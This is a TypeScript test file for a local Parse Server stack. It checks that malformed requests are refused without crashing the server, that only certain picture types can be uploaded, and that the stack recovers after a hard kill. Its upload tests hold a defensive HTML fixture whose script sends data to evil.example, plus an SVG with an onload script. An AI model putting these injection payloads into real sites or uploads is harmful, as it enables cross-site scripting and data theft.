/*
 * Checks that a stack keeps serving after malformed requests, takes only the picture types it
 * should, and can restart after a hard kill. The first two groups go through `call` to the shared
 * stack and compare status codes, stored rows and served bytes. The last group starts its own
 * stacks on one temporary folder and follows the database process through the pid in its lock
 * file. The steps of that last test depend on their order, since each looks at what the one before
 * left running.
 */
import { readFileSync } from 'node:fs';
import { chmod, mkdtemp, readFile, rm } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startStack, type RunningStack } from '../../devstack/stack';
import { masterFind, masterRequest, stackSettings } from '../setup/stack_helpers';

// What an attacker does with the public keys: plain REST calls, no SDK in between.

interface Answer {
  status: number;
  body: Record<string, unknown> | null;
}

/**
 * A string body goes out untouched, which the text/plain case needs, and bytes go out as a Blob.
 * Any other value is turned into JSON, and undefined sends no body. The ten-second limit makes a
 * stack that hangs fail the test instead of blocking it, and a dropped connection rejects as well.
 */
async function call(method: string, path: string, body?: unknown, session?: string, contentType = 'application/json'): Promise<Answer> {
  const s = stackSettings();
  const headers: Record<string, string> = { 'X-Parse-Application-Id': s.appId, 'X-Parse-Javascript-Key': s.clientKey, 'Content-Type': contentType };
  if (session) headers['X-Parse-Session-Token'] = session;
  const res = await fetch(s.parseServerUrl + path, {
    method,
    headers,
    body: body === undefined ? undefined : typeof body === 'string' ? body : body instanceof Uint8Array ? new Blob([body as Uint8Array<ArrayBuffer>]) : JSON.stringify(body),
    signal: AbortSignal.timeout(10_000),
  });
  // A reply that is not JSON gives a null body, so callers can still judge the status.
  return { status: res.status, body: (await res.json().catch(() => null)) as Record<string, unknown> | null };
}

interface Account {
  id: string;
  token: string;
}

const uniq = () => Math.random().toString(36).slice(2, 10);

async function signUp(): Promise<Account> {
  const { body } = await call('POST', 'users', { username: `survivor-${uniq()}`, password: 'secret-pass-1' });
  return { id: body!.objectId as string, token: body!.sessionToken as string };
}

async function guest(): Promise<Account> {
  // Parse Server signs in the existing user when the anonymous id is already known, so a fresh
  // UUID is what makes this a new guest.
  const { body } = await call('POST', 'users', { authData: { anonymous: { id: crypto.randomUUID() } } });
  return { id: body!.objectId as string, token: body!.sessionToken as string };
}

/** The stack still answers: its health and a read that reaches the database. */
async function expectServing(account: Account): Promise<void> {
  expect((await fetch(`${stackSettings().parseServerUrl}health`)).status).toBe(200);
  expect((await call('GET', 'classes/Color?limit=1', undefined, account.token)).status).toBe(200);
}

// With no condition the server answers PostgreSQL's estimate of the row count, not the count.
const exactly = `where=${encodeURIComponent(JSON.stringify({ objectId: { $exists: true } }))}&count=1&limit=0`;
/**
 * `limit=0` asks for the number alone, without rows. Going through the master request counts all
 * rows, including those an ordinary caller may not read.
 */
const count = async (className: string) => (await masterRequest<{ count: number }>('GET', `classes/${className}?${exactly}`)).count;

const jpeg = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 0, 16, 0x4a, 0x46, 0x49, 0x46, 0, 1, 0xff, 0xd9]);
const png = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13, 0x49, 0x48, 0x44, 0x52]);
const webp = new TextEncoder().encode('RIFF\u0004\u0000\u0000\u0000WEBPVP8 ');
/**
 * These same bytes are later uploaded as a page, as a script, without an extension and under a PNG
 * name, so only the name and declared type differ between those cases.
 */
const html = new TextEncoder().encode('<!doctype html><script>fetch("//evil.example/?" + localStorage.length)</script>');
const svg = new TextEncoder().encode('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>');

/**
 * A file value with a name but no `url`, shared by several of the cases below.
 */
const noAddress = { __type: 'File', name: 'x.png' };
const me = (a: Account) => ({ __type: 'Pointer', className: '_User', objectId: a.id });

describe('requests that used to end the whole stack', () => {
  let owner: Account;
  beforeAll(async () => {
    owner = await signUp();
  });

  // Each of these once made a save trigger throw outside the request, and the process exit.
  it.each<[string, (a: Account) => { method: string; path: string; body: unknown; session?: string; contentType?: string }]>([
    ['a vehicle picture without an address', (a) => ({ method: 'POST', path: 'classes/Vehicle', body: { userObj: me(a), picture: noAddress }, session: a.token })],
    ['the same with no session at all', () => ({ method: 'POST', path: 'classes/Vehicle', body: { picture: noAddress } })],
    ['a vehicle picture named by a number', (a) => ({ method: 'POST', path: 'classes/Vehicle', body: { userObj: me(a), picture: { __type: 'File', name: 5 } }, session: a.token })],
    ['a partner logo without an address', (a) => ({ method: 'POST', path: 'classes/Company', body: { isActive: false, status: 'pending', logo: noAddress }, session: a.token })],
    ['an expiry date without its instant', (a) => ({ method: 'POST', path: 'classes/Company', body: { isActive: false, status: 'pending', expiryDate: { __type: 'Date' } }, session: a.token })],
    ['an address whose area pointer has no id', (a) => ({ method: 'POST', path: 'classes/Address', body: { userObj: me(a), country: 'kw', areaObj: { __type: 'Pointer', className: 'Area' } }, session: a.token })],
    ['a vehicle colour given as an object without an id', (a) => ({ method: 'POST', path: 'classes/Vehicle', body: { userObj: me(a), color: { __type: 'Object', className: 'Color' } }, session: a.token })],
    ['an own user row with a company pointer without an id', (a) => ({ method: 'PUT', path: `users/${a.id}`, body: { companyObj: { __type: 'Pointer', className: 'Company' } }, session: a.token })],
    ['a sign-up carrying a company pointer without an id', () => ({ method: 'POST', path: 'users', body: { username: `x-${uniq()}`, password: 'secret-pass-1', companyObj: { __type: 'Pointer', className: 'Company' } } })],
    ['a batch with such a vehicle inside', (a) => ({
      method: 'POST',
      path: 'batch',
      body: { requests: [{ method: 'POST', path: '/1/classes/Vehicle', body: { userObj: me(a), picture: noAddress } }] },
      session: a.token,
    })],
    ['an increment by a text', (a) => ({ method: 'PUT', path: `users/${a.id}`, body: { birthdayDay: { __op: 'Increment', amount: 'x' } }, session: a.token })],
    ['a batch operation with a malformed step', (a) => ({ method: 'PUT', path: `users/${a.id}`, body: { birthdayDay: { __op: 'Batch', ops: [7] } }, session: a.token })],
    ['an ACL with a permission that is not true or false', (a) => ({ method: 'POST', path: 'classes/Vehicle', body: { userObj: me(a), ACL: { '*': { read: 'yes' } } }, session: a.token })],
    ['an installation whose device type is a number', () => ({ method: 'POST', path: 'installations', body: { installationId: crypto.randomUUID(), deviceType: 5 } })],
    ['a body nested thousands of levels deep', (a) => {
      let deep: unknown = 1;
      // Each turn wraps the previous value once more: two turns give {a: {a: 1}}, and 3000 give
      // the depth sent here.
      for (let i = 0; i < 3000; i++) deep = { a: deep };
      return { method: 'PUT', path: `users/${a.id}`, body: { favoriteCompanies: deep }, session: a.token };
    }],
    ['a query that skips a negative number of rows', (a) => ({ method: 'GET', path: 'classes/Color?limit=abc&skip=-5', body: undefined, session: a.token })],
    ['the SDK’s text/plain form of the same save', (a) => ({
      method: 'POST',
      path: 'classes/Vehicle',
      body: JSON.stringify({ _method: 'POST', _ApplicationId: stackSettings().appId, _JavaScriptKey: stackSettings().clientKey, _SessionToken: a.token, userObj: me(a), picture: noAddress }),
      contentType: 'text/plain',
    })],
  ])('%s is refused with a 4xx, nothing is written, and the stack keeps serving', async (_what, request) => {
    // The table is built before `beforeAll` has created the owner, so each case is a function that
    // receives the account only now.
    const r = request(owner);
    // Totals are compared before and after the request, so nothing else may add or remove rows in
    // these four classes in the meantime.
    const before = await Promise.all(['Vehicle', 'Company', 'Address', '_User'].map(count));
    const res = await call(r.method, r.path, r.body, r.session, r.contentType);
    expect(res.status, JSON.stringify(res.body)).toBeGreaterThanOrEqual(400);
    // A 5xx would mean the request failed inside the server instead of being turned down, so only
    // the 4xx range passes.
    expect(res.status).toBeLessThan(500);
    expect(await Promise.all(['Vehicle', 'Company', 'Address', '_User'].map(count))).toEqual(before);
    const [row] = await masterFind('_User', { objectId: owner.id });
    // Row counts cannot reveal a change to an existing row, so the owner's own record is checked
    // for the company pointer that one of the cases tries to set.
    expect(row.companyObj).toBeUndefined();
    await expectServing(owner);
  });
});

describe('pictures', () => {
  let owner: Account;
  beforeAll(async () => {
    owner = await signUp();
  });

  // The session comes last here, unlike in `call`, so a caller without one can simply leave it
  // out.
  const upload = (name: string, data: Uint8Array, type: string, session?: string) => call('POST', `files/${name}`, data, session, type);

  it.each<[string, string, Uint8Array, string]>([
    ['a JPEG', 'car.jpg', jpeg, 'image/jpeg'],
    ['a PNG', 'logo.png', png, 'image/png'],
    ['a WebP', 'car.webp', webp, 'image/webp'],
    ['a JPEG named in capitals', 'CAR.JPEG', jpeg, 'image/jpeg'],
  ])('a customer uploads %s and saves it on a vehicle by its name alone', async (_what, name, data, type) => {
    const up = await upload(name, data, type, owner.token);
    expect(up.status, JSON.stringify(up.body)).toBe(201);
    // The server may store a file under a name other than the one requested, so the later steps
    // use the name from its answer.
    const stored = up.body!.name as string;
    // Only the name is sent. The address fetched below comes from the stored row, so the server
    // has to supply it.
    const saved = await call('POST', 'classes/Vehicle', { userObj: me(owner), picture: { __type: 'File', name: stored } }, owner.token);
    expect(saved.status, JSON.stringify(saved.body)).toBe(201);
    const [row] = await masterFind<{ picture: { name: string; url: string } }>('Vehicle', { objectId: saved.body!.objectId });
    expect(row.picture.name).toBe(stored);
    const served = await fetch(row.picture.url);
    // Comparing every byte shows that the upload came back unaltered and that the address leads to
    // this very file.
    expect(new Uint8Array(await served.arrayBuffer())).toEqual(data);
  });

  it.each<[string, string, Uint8Array, string]>([
    ['an HTML page', 'page.html', html, 'text/html'],
    ['an SVG', 'logo.svg', svg, 'image/svg+xml'],
    ['a script', 'app.js', html, 'text/javascript'],
    ['an HTML page without an extension', 'page', html, 'text/html'],
    ['an HTML page named as a PNG', 'car.png', html, 'image/png'],
    ['an SVG named as a JPEG', 'car.jpg', svg, 'image/jpeg'],
    ['a GIF', 'car.gif', new TextEncoder().encode('GIF89a'), 'image/gif'],
  ])('%s is refused, and nothing of it is served', async (_what, name, data, type) => {
    const up = await upload(name, data, type, owner.token);
    expect(up.status, JSON.stringify(up.body)).toBeGreaterThanOrEqual(400);
    expect(up.status).toBeLessThan(500);
    // A refusal must not hand out an address either. The optional access covers a reply whose body
    // was not JSON.
    expect(up.body?.url).toBeUndefined();
  });

  it('a guest uploads a vehicle picture; a caller without a session uploads nothing', async () => {
    const g = await guest();
    expect((await upload('car.jpg', jpeg, 'image/jpeg', g.token)).status).toBe(201);
    // Same name, bytes and type as the guest's upload above, so the missing session is the only
    // difference.
    expect((await upload('car.jpg', jpeg, 'image/jpeg')).status).toBe(400);
  });

  it('a file value naming no uploaded picture is refused, also with an address of this stack', async () => {
    const url = `${stackSettings().parseServerUrl}files/${stackSettings().appId}/nothing_here.jpg`;
    // The second value adds an address in this stack's own file path, which must not make up for a
    // file that was never uploaded.
    for (const picture of [{ __type: 'File', name: 'nothing_here.jpg' }, { __type: 'File', name: 'nothing_here.jpg', url }]) {
      const res = await call('POST', 'classes/Vehicle', { userObj: me(owner), picture }, owner.token);
      expect(res.status).toBe(400);
    }
  });
});

describe('a hard-killed stack', () => {
  let dir = '';
  let stack: RunningStack | undefined;

  const lockedPid = async () => {
    // PostgreSQL writes its process id on the first line of this file and removes the file on an
    // orderly shutdown. After a hard kill it can remain, so a pid found here still has to be
    // tested with `alive`. No file gives null.
    const lock = await readFile(join(dir, 'pg', 'postmaster.pid'), 'utf8').catch(() => null);
    return lock === null ? null : Number(lock.split('\n')[0]);
  };
  // A process that ended but was not yet reaped by whoever inherited it still takes signals.
  const alive = (pid: number) => {
    try {
      // Signal 0 delivers nothing and only tests whether the process can be signalled. It throws
      // when there is no such process.
      process.kill(pid, 0);
    } catch {
      return false;
    }
    const stat = readFileSync(`/proc/${pid}/stat`, { encoding: 'utf8', flag: 'r' }).toString();
    // In Linux's /proc the state letter follows the command name in parentheses. That name may
    // itself contain spaces or a closing parenthesis, hence the search for the last one. From "812
    // (postgres) Z 1" the slice starts at "Z 1", its first part is "Z", and the process counts as
    // ended.
    return !/^[ZX]$/.test(stat.slice(stat.lastIndexOf(')') + 2).split(' ')[0]);
  };

  afterAll(async () => {
    await stack?.stop();
    // Never leave a database server behind, whatever happened above.
    const pid = await lockedPid();
    // SIGQUIT makes PostgreSQL shut down at once, without waiting for its clients.
    if (pid && alive(pid)) process.kill(pid, 'SIGQUIT');
    // The folder goes last, because the lock file read above lies inside it.
    if (dir) await rm(dir, { recursive: true, force: true });
  });

  it('starts again on the same folder: the database it left running is stopped first', async () => {
    dir = await mkdtemp(join(tmpdir(), 'lumivar-kill-'));
    // `mkdtemp` opens the folder to its owner alone. Mode 711 also lets other accounts pass
    // through to paths inside, though not list it.
    await chmod(dir, 0o711);
    const first = await startStack({ dataDir: dir, quiet: true });
    const database = await lockedPid();
    // A real pid is needed here, as the later checks on the old database would mean nothing
    // without one.
    expect(database).toBeGreaterThan(0);

    // While it runs, no second stack takes its folder (nor stops its database).
    await expect(startStack({ dataDir: dir, quiet: true })).rejects.toThrow(/Another local stack/);
    expect((await fetch(`${first.parseServerUrl}health`)).status).toBe(200);

    // SIGKILL cannot be caught, so the first stack gets no chance to shut its database down.
    process.kill(first.pid, 'SIGKILL');
    // The signal is sent without waiting for the process to end, hence the polling.
    await expect.poll(() => alive(first.pid)).toBe(false);
    await first.stop();
    // This is the situation the restart has to cope with: the stack is gone, even `stop` has been
    // called on it, and its database still runs on the folder.
    expect(alive(database!)).toBe(true);

    stack = await startStack({ dataDir: dir, quiet: true });
    expect((await fetch(`${stack.parseServerUrl}health`)).status).toBe(200);
    expect(alive(database!)).toBe(false);
    // Together with the check above, this shows that a new database server took over and the old
    // one was not simply reused.
    expect(await lockedPid()).not.toBe(database);
    // The data survived: the seeded colours are there, not seeded a second time.
    const colors = (await (
      await fetch(`${stack.parseServerUrl}classes/Color?${exactly}`, {
        headers: { 'X-Parse-Application-Id': stack.appId, 'X-Parse-Master-Key': stack.masterKey },
      })
    ).json()) as { count: number };
    expect(colors.count).toBeGreaterThan(5);

    await stack.stop();
    // Cleared after the orderly stop, so `afterAll` does not stop the same stack twice.
    stack = undefined;
    // With the lock file gone, the database has ended along with its stack this time, in contrast
    // to the kill above.
    expect(await lockedPid()).toBeNull();
  }, 120_000);
});
